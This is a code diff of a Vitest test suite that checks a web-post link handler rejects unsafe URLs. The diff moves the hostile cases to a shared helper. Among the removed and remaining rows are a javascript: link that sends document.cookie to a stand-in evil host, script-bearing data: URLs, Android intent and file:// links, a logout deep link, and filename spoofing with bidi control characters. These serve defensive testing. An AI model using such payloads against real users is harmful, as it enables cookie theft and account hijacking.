@@ -1,5 +1,6 @@
 import { beforeEach, describe, expect, it, vi } from 'vitest';
 import { FakeHost } from '../test/fake_host';
+import { hostileWebLinks } from '../test/hostile_links';
 import {
   DEEPLINK_PREFIX,
   MAX_WEB_LINK_LENGTH,
@@ -113,31 +114,18 @@ describe('web post links', () => {
   const pad = (length: number) => `https://a.example/${'x'.repeat(length - 'https://a.example/'.length)}`;
 
   it.each<[string, string]>([
-    ['script', 'javascript:fetch("//evil.example/?c="+document.cookie)'],
-    ['script in mixed case behind blanks', '  JaVaScRiPt:alert(1)'],
-    ['inline page', 'data:text/html,<script>alert(1)</script>'],
-    ['Android intent', 'intent://pay/#Intent;scheme=pay;package=com.evil.app;end'],
-    ['app file', 'file:///data/data/x/shared_prefs/account.xml'],
-    ['content provider', 'content://x'],
-    ['app store', 'market://details?id=x'],
-    ['phone call', 'tel:+19005550100'],
-    ["the host's own deep link", `${DEEPLINK_PREFIX}/deeplinkbridge?pageName=accountSettings&action=logout`],
-    ['protocol-relative', '//evil.example/x'],
+    ...hostileWebLinks(DEEPLINK_PREFIX),
     ['relative path', '/h5/post?id=1'],
     ['web scheme without an authority', 'https:evil.example/x'],
     ['web scheme with backslashes', 'https:\\\\evil.example/x'],
     ['web scheme and no host', 'https://'],
     ['empty', ''],
     ['only blanks', '   '],
-    ['a newline inside', 'https://a.example/x\njavascript:alert(1)'],
     ['a tab inside', 'https://a.example/\tx'],
-    ['a NUL', 'https://a.example/x\u0000.html'],
     ['DEL', 'https://a.example/x\u007f'],
     ['a C1 control', 'https://a.example/x\u0085y'],
-    ['a right-to-left override', 'https://a.example/\u202etxt.exe'],
     ['a bidi isolate', 'https://a.example/\u2066x\u2069'],
     ['one character too long', pad(MAX_WEB_LINK_LENGTH + 1)],
-    ['a 2 MB value', pad(2 * 1024 * 1024)],
   ])('%s: nothing is sent, and one line names the post but not the link', (_name, linkUrl) => {
     open(linkUrl);
     expect(sent()).toEqual([]);
